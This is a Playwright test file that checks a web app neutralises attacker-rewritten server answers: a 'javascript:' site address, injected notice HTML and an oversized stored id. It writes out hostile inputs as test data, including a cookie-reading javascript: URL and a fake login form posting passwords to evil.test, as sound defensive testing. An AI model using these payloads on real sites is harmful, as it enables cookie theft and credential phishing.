// Answers rewritten by an attacker: composed links, drawn HTML and stored values stay harmless.
import { expect, test } from '@playwright/test'
import { mockRule, mockSession, recordedRequests, sessionWithRule, skipGuide } from './support/mock'
import { notices } from '../mock/data/content.ts'
import { storageKeys } from '../src/lib/storage.ts'
import { nth } from './support/nth'

test.beforeEach(async ({ page }) => {
  await skipGuide(page)
})

const notice = nth(notices, 0)
/**
 * The seeded record without its content, so that a test can add its own while the rest of the page
 * stays ordinary.
 */
const noticeInfo = {
  title: notice.title,
  addtime: notice.addtime,
  click: notice.click,
  seo_keywords: notice.seo_keywords,
  seo_description: notice.seo_description,
  attach_info: notice.attach_info,
}

test('a script site address gives the attachments no link', async ({ page, request }) => {
  // The closing // would turn an attachment path joined on behind it into a script comment,
  // leaving a link that still runs. The rule covers five answers, in case the settings are asked
  // for more than once.
  await sessionWithRule(page, request, {
    key: 'global_config',
    mergeData: { sitedomain: 'javascript:alert(document.cookie)//' },
    times: 5,
  })
  await page.goto(`/#/notice/${notice.id}`)
  const attachments = page.locator('.record-extras__attachment')
  // This waits until both attachments are drawn; all() below does not wait and would give an empty
  // loop on a page still loading.
  await expect(attachments).toHaveText(['附件1：参会报名表.docx', '附件2：展位分布图.pdf'])
  // The pattern matches any value, even an empty one, so its negation means there is no href at
  // all.
  for (const attachment of await attachments.all()) await expect(attachment).not.toHaveAttribute('href', /.*/)
})

test('a notice cannot post a form, nor cover the page or its back arrow', async ({ page, context, request }) => {
  const session = await mockSession(context)
  // Starting from the list gives the back arrow a page to return to.
  await page.goto('/#/noticelist')
  await expect(page.locator('.notice-row').first()).toBeVisible()
  // Besides the form there are two ways to cover the page: a fixed layer using the kit's own
  // overlay class, and a 10 px drawing whose contents reach 3000 px to each side.
  const content =
    '<p>正文</p>' +
    '<form action="https://evil.test/steal" method="post">请重新登录<input name="u"><input type="password" name="p"><button>登录</button></form>' +
    '<div class="van-overlay" style="position: fixed; inset: 0; z-index: 9999; background: #fff">盖住全屏</div>' +
    '<svg width="10" height="10" overflow="visible"><rect x="-3000" y="-3000" width="6000" height="6000" fill="#fff"/></svg>'
  await mockRule(request, session, {
    key: 'notice_show',
    data: { info: { ...noticeInfo, content }, prev: null, next: null },
  })
  await page.locator('.notice-row').first().click()
  await expect(page.locator('.record-page__content')).toContainText('盖住全屏')
  await expect(page.locator('.record-page__content').locator('form, input, button')).toHaveCount(0)
  // What the content draws stays in its box: the title above it and the back arrow are what a tap reaches.
  const topmost = (selector: string) =>
    page.locator(selector).evaluate((element) => {
      // Asks the browser what lies at the middle of the element. A child, such as an icon inside
      // the arrow, counts as the element itself.
      const box = element.getBoundingClientRect()
      const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2)
      return hit !== null && (element === hit || element.contains(hit))
    })
  expect(await topmost('.record-page__title')).toBe(true)
  expect(await topmost('.head__back')).toBe(true)
  await page.locator('.head__back').click()
  await expect(page).toHaveURL(/#\/noticelist$/)
})

test('a very long stored sub-site id is dropped: the app starts and asks as the main site', async ({
  page,
  context,
  request,
}) => {
  const session = await mockSession(context)
  // The value consists of digits alone, so a check for digits would accept it; its 20,000
  // characters are what is wrong with it.
  await page.addInitScript((key) => window.localStorage.setItem(key, '9'.repeat(20000)), storageKeys.subsiteId)
  await page.goto('/#/index')
  await expect(page.locator('.famous__item').first()).toBeVisible()
  const sent = await recordedRequests(request, session, 'index_common')
  // every() is true for an empty list, so there has to be a request before the headers prove
  // anything.
  expect(sent.length).toBeGreaterThan(0)
  expect(sent.every((request) => request.headers.subsiteid === '0')).toBe(true)
  // The value must be gone from storage, not merely passed over, or the next start would meet it
  // again.
  expect(await page.evaluate((key) => window.localStorage.getItem(key), storageKeys.subsiteId)).toBeNull()
})
